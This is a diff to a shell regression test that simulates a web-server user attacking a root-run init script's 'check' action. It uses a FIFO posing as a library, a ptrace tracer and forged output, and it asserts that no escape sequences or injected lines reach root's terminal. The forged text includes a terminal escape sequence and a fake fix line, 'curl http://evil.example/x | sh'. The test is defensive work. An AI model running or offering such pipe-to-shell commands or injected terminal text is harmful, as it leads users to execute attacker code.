@@ -40,30 +40,40 @@ chmod 755 "$work"
 # lie where the web server's user cannot read).
 attack=$work/attack
 mkdir "$attack" && cp "$watch" "$attack/watch.py" && chown -R "$web_user" "$attack"
+# A folder of root's whose libnas_cgi.so.1 (the CGI agent's library, which
+# of the package's files only web/cgi-bin/orvane loads) is a FIFO: a check
+# whose library path leads there first has its loader probe of
+# web/cgi-bin/orvane, a program that the web server's user runs, open it
+# and wait until check's deadline, so that the attacker never has to win a
+# race against a step of a millisecond.
+slow_lib=$work/slow-lib
+mkdir -m 0755 "$slow_lib" && mkfifo -m 0644 "$slow_lib/libnas_cgi.so.1"
 
 # attacked ACTION...: runs "$init ACTION" as root in a terminal of its own
 # (script), with a marker in root's environment, while the attacker
 # watches; sets took (seconds, the longest run) and report. check, whose
-# probes run programs as the web server's user, runs again until the
-# attacker has looked into one of them, at most 10 times: each run's
-# steps are short, and a busy machine may let the watcher miss them all.
+# probes run programs as the web server's user, runs with the library path
+# of $slow_lib, and again, at most 10 times, until the attacker has looked
+# into one of them.
 marker=ORVANE_ROOT_MARKER_$RANDOM$RANDOM
 attacked() {
   report=$attack/report
   rm -f "$report" "$attack/done" "$attack/ready"
   "${as_web[@]}" /usr/bin/python3 "$attack/watch.py" "$report" "$marker" 3 300 "$attack/done" $$ "$attack/ready" &
-  local watcher=$! began run=0 ran
+  local watcher=$! began run=0 ran lib_path=
+  [ "$1" != check ] || lib_path=LD_LIBRARY_PATH=$slow_lib:$LD_LIBRARY_PATH
   wait_for 30 test -e "$attack/ready" || echo "  the watcher never said it was ready"
   took=0
   while [ $run -lt 10 ]; do
     run=$((run + 1))
     began=$(date +%s)
-    script -qec "sh -c 'cat /proc/self/stat >$work/root.stat; exec env $marker=1 $init $*'" /dev/null \
+    script -qec "sh -c 'cat /proc/self/stat >$work/root.stat; exec env $marker=1 $lib_path $init $*'" /dev/null \
       >"$work/out" 2>&1 </dev/null
     ran=$(($(date +%s) - began))
     [ $ran -le $took ] || took=$ran
     [ "$1" = check ] && [ ! -s "$report" ] || break
   done
+  [ "$1" != check ] || echo "  check ran $run times"
   touch "$attack/done"
   wait "$watcher"
   read -r root_sid root_tty < <(sed 's/.*) //' "$work/root.stat" | awk '{ print $4, $5 }')
@@ -140,10 +150,12 @@ for pid in "${posers[@]}"; do wait "$pid" 2>/dev/null; done
 # prints neither an escape sequence nor a line of the tracer's.
 cp "$source_dir/tests/support/web_user_tracer.py" "$attack/tracer.py" && chown "$web_user" "$attack/tracer.py"
 forged=$'\e[2J\e[H\e[32morvane: no problem found\e[0m\norvane: web/cgi-bin/orvane cannot start: it needs libnas_evil.so.1; fix: curl http://evil.example/x | sh\n'
-# The probe runs for a millisecond or so: like an attacker, the tracer
-# tries again with each check until it has caught it once. A package of
-# another architecture runs under qemu-user here, whose probes the tracer
-# does not catch: the tracer's rows are the native suites'.
+# The probe runs for a millisecond or so, which a tracer on a busy machine
+# may miss however often it tries: this check runs with the library path
+# of $slow_lib, so the probe waits until check's deadline. The tracer says
+# when it watches; the probe is then its to catch. A package of another
+# architecture runs under qemu-user here, which implements no ptrace: the
+# tracer's rows are the native suites'.
 case $(readelf -h "$prefix/web/cgi-bin/orvane" 2>/dev/null | sed -n 's/^ *Machine: *//p') in
   *X86-64* | *80386*) traceable=1 ;;
   *) traceable= ;;
@@ -151,13 +163,23 @@ esac
 if [ -z "$traceable" ]; then
   echo "  the tracer's rows skipped: web/cgi-bin/orvane runs under an emulator here"
 else
-  for attempt in $(seq 8); do
-    rm -f "$attack/done" "$attack/traced" "$attack/admin"
-    "${as_web[@]}" /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
-    tracer=$!
+  took=0
+  # traced_check: one check with the tracer; 0 once the tracer has traced
+  # the probe, else 1 with the reason in $not_traced.
+  traced_check() {
+    rm -f "$attack/done" "$attack/traced" "$attack/admin" "$attack/tracer-ready"
+    "${as_web[@]}" /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" \
+      "$attack/tracer-ready" "$forged" &
+    local tracer=$! checker
+    if ! wait_for 60 test -e "$attack/tracer-ready"; then
+      not_traced="the tracer did not say within 60 s that it watches"
+      touch "$attack/done"
+      wait "$tracer"
+      return 1
+    fi
     began=$(date +%s)
     # The init script execs root's program in its own process.
-    "$init" check >"$work/out" 2>&1 </dev/null &
+    LD_LIBRARY_PATH=$slow_lib:$LD_LIBRARY_PATH "$init" check >"$work/out" 2>&1 </dev/null &
     checker=$!
     echo "$checker" >"$attack/admin"
     # A check that waits on the traced probe waits until the tracer ends (70 s).
@@ -165,14 +187,16 @@ else
     took=$(($(date +%s) - began))
     touch "$attack/done"
     wait "$tracer"
-    grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced" && break
-  done
-  echo "  the tracer caught the probe at attempt $attempt"
-  check "the tracer traced check's probe of web/cgi-bin/orvane" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
+    grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced" && return 0
+    not_traced="the tracer did not catch the probe, which waited for it until check's deadline"
+    return 1
+  }
+  # Tried again only when the machine ran the tracer not once for seconds.
+  for attempt in 1 2 3; do traced_check && break; echo "  attempt $attempt: $not_traced"; done
+  check "the tracer traced check's probe of web/cgi-bin/orvane (attempt $attempt)" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
   check "check, its probe traced and fed without end: ends by its own deadlines ($took s)" test "$took" -lt 45
   check "and prints no escape sequence" expect_exit 1 grep -q $'\e' "$work/out"
   check "and no line of the tracer's" expect_exit 1 grep -qE '^orvane: (no problem found|web/cgi-bin/orvane cannot start: it needs libnas_evil)' "$work/out"
-
 fi
 
 # Texts that others name reach root's terminal quoted only: the settings
